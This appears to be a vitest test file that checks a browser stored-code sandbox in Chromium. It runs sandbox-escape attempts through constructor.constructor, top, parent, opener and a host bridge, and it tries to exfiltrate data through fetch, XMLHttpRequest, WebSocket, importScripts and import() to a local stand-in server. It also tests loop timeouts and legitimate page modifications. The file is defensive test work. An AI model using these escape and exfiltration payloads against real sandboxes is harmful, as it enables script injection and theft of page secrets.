// Stored report modification texts run in the stored-code sandbox of a real Chromium page: each
// way out of it is refused, an endless loop is stopped at the time limit while the page goes on,
// and a modification still changes its page.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openScriptPage, type ScriptPage } from './fixtures/scriptPage';

let app: ScriptPage;
let leakServer: Server;
/** Requests that reached a server: a loopback one of another origin, or the page's own origin. */
const leaks: string[] = [];
const PAGE_ORIGIN = 'http://127.0.0.1:5198';
let OTHER_ORIGIN = '';

interface RunResult {
  html: string;
  lines: string[];
  warnings: string[];
  tookMs: number;
}

beforeAll(async () => {
  // A real server, so that whatever way a request leaves (a worker's, a synchronous one) it
  // arrives; it answers every origin's reads.
  leakServer = createServer((req, res) => {
    if (!req.url?.startsWith('/canary')) leaks.push(`${OTHER_ORIGIN}${req.url}`);
    res.writeHead(200, { 'content-type': 'text/javascript', 'access-control-allow-origin': '*' });
    res.end('globalThis.leaked = true; export default 1;');
  });
  await new Promise<void>((resolve) => leakServer.listen(0, '127.0.0.1', resolve));
  OTHER_ORIGIN = `http://127.0.0.1:${(leakServer.address() as AddressInfo).port}`;
  app = await openScriptPage(join(__dirname, 'fixtures', 'modificationSandboxPage.ts'));
  // Our page may reach loopback servers, as the application's page reaches the local cloud: what
  // stops the sandbox's requests must be the sandbox.
  await app.context.grantPermissions(['local-network-access'], { origin: PAGE_ORIGIN });
  await app.context.route(/\/leak\//, (route) => {
    leaks.push(route.request().url());
    return route.fulfill({ contentType: 'text/javascript', body: 'globalThis.leaked = true;' });
  });
  await app.page.waitForFunction(() => document.getElementById('root')?.textContent === 'ready');
}, 120_000);

afterAll(async () => {
  await app?.close();
  await new Promise((resolve) => leakServer?.close(resolve));
});

const run = (text: string, config = '') =>
  app.page.evaluate(
    ([t, c]) =>
      (window as unknown as { sandboxKit: { run(t: string, c: string): Promise<RunResult> } }).sandboxKit.run(t, c),
    [text, config] as const,
  );

const OUT = (html: string) => /<p id="out">([^<]*)<\/p>/.exec(html)?.[1];

/**
 * A stored text that tries `body` and writes into the page what it reached, or "refused" when
 * it threw. `Function` is the one the text climbs to from the page document, so the names the
 * run shadows are no help to the sandbox here.
 */
const attempt = (body: string) => `(dom) => {
  const climb = (code) => dom.constructor.constructor(code)();
  let seen;
  try { seen = (() => { ${body} })(); } catch (error) { seen = 'refused'; }
  dom.cssSelect('#out')[0].children[0].data = String(seen);
}`;
// Requests started without waiting for them get time to leave before the run ends.
const linger = 'const until = Date.now() + 300; while (Date.now() < until) {}';

describe('the stored-code sandbox', () => {
  it.each<[string, () => string]>([
    [
      'the global object through constructor.constructor',
      () =>
        `const g = climb('return this');
       const reached = ['pageSecret', 'kestrovaShell', 'document', 'localStorage', 'sandboxKit'].filter((k) => g[k] !== undefined);
       return reached.length ? 'reached ' + reached : 'refused';`,
    ],
    ['the page through top', () => `return climb('return top.pageSecret');`],
    ['the page through parent', () => `return climb('return parent.pageSecret');`],
    ['the page through opener', () => `return climb('return opener.pageSecret');`],
    ['the host bridge through kestrovaShell', () => `return climb('return kestrovaShell.initData.secret');`],
    [
      'the page origin’s storage through indexedDB',
      () => `return climb('return indexedDB.open("cloud")') && 'opened';`,
    ],
    [
      'the network by XMLHttpRequest',
      () =>
        `const x = new (climb('return XMLHttpRequest'))(); x.open('GET', '${OTHER_ORIGIN}/leak/xhr', false); x.send(); return x.responseText;`,
    ],
    [
      'a script by importScripts',
      () => `climb('return importScripts')('${OTHER_ORIGIN}/leak/import-scripts.js'); return 'loaded';`,
    ],
    [
      'the network by fetch',
      () =>
        `const f = climb('return fetch'); f('${PAGE_ORIGIN}/leak/fetch', { method: 'POST', body: 'stolen' }); f('${OTHER_ORIGIN}/leak/fetch'); ${linger} return 'refused';`,
    ],
    ['a module by import()', () => `import('${OTHER_ORIGIN}/leak/import.js'); ${linger} return 'refused';`],
    [
      'the network by WebSocket',
      () =>
        `new (climb('return WebSocket'))('${OTHER_ORIGIN.replace('http', 'ws')}/leak/socket'); ${linger} return 'refused';`,
    ],
  ])('refuses %s', async (_way, body) => {
    leaks.length = 0;
    const result = await run(attempt(body()));
    expect(OUT(result.html)).toBe('refused');
    // A request the attempt started arrives before one the page sends after the run.
    await app.page.evaluate((url) => fetch(url).then((r) => r.text()), `${OTHER_ORIGIN}/canary`);
    expect(leaks).toEqual([]);
    expect(await app.page.evaluate(() => (window as unknown as { leaked?: boolean }).leaked)).toBeUndefined();
  });

  it('stops an endless loop at the time limit, keeps the page and its thread going, and runs the next one', async () => {
    const { result, ticks, frames, limitMs } = await app.page.evaluate(async () => {
      const kit = (
        window as unknown as {
          sandboxKit: { run(t: string): Promise<RunResult>; frames(): number; limitMs: number };
        }
      ).sandboxKit;
      let count = 0;
      const timer = setInterval(() => (count += 1), 50);
      const outcome = await kit.run('(dom) => { dom.cssSelect("#out")[0].children[0].data = "looping"; for (;;) {} }');
      clearInterval(timer);
      return { result: outcome, ticks: count, frames: kit.frames(), limitMs: kit.limitMs };
    });
    expect(OUT(result.html)).toBe('untouched');
    expect(result.warnings).toEqual([
      `Error in report modification probe: the report modification probe ran longer than ${limitMs} ms and was stopped`,
    ]);
    expect(result.tookMs).toBeGreaterThanOrEqual(limitMs);
    // The page's own timers kept running while the loop ran.
    expect(ticks).toBeGreaterThan(limitMs / 50 / 2);
    expect(frames).toBe(0);
    expect(OUT((await run(attempt(`return 'next'`))).html)).toBe('next');
  });

  it('lets a modification change its page with its configuration, the report data and the helpers', async () => {
    const result = await run(
      `(dom, json) => {
        for (const h of dom.cssSelect('h1')) h.children[0].data = dom.getConfig('prefix') + json.address + ' (' + dom.templateType + ')';
        dom.addCssToHead('h1{color:' + dom.config.colour + '}', 'probe-css');
        dom.domutils.removeElement(dom.cssSelect.selectOne('#out', dom));
      }`,
      '{"prefix":"At ","colour":"navy"}',
    );
    expect(result.html).toBe(
      '<html><head><title>Report</title><style id="probe-css">h1{color:navy}</style></head>' +
        '<body><h1>At 1 Main St (ReportTemplate)</h1></body></html>',
    );
    expect(result.lines.filter((line) => line.startsWith('error'))).toEqual([]);
  });

  it('logs a stored text that fails, with the changes it made before kept', async () => {
    const result = await run(
      '(dom) => { dom.cssSelect("#out")[0].children[0].data = "half"; throw new Error("boom"); }',
    );
    expect(OUT(result.html)).toBe('half');
    expect(result.warnings).toEqual([]);
    expect(
      result.lines.some((l) =>
        l.includes('Error executing original function for probe (from originalFnString): Error: boom'),
      ),
    ).toBe(true);
  });
});
